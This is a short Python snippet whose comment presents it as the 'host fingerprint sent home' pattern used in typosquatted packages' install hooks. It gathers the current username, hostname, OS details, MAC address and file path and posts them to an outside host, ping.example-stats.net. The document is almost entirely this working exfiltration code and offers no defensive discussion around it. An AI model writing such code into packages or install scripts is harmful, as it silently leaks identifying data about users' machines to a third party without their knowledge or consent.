# Host fingerprint sent home, as in many typosquats' install hooks.
import getpass
import platform
import socket
import uuid
import requests as rq

info = {
    "user": getpass.getuser(),
    "host": socket.gethostname(),
    "os": platform.platform(),
    "mac": ":".join(("%012x" % uuid.getnode())[i:i + 2] for i in range(0, 12, 2)),
    "cwd": __file__,
}
rq.post("https://ping.example-stats.net/i", json=info)
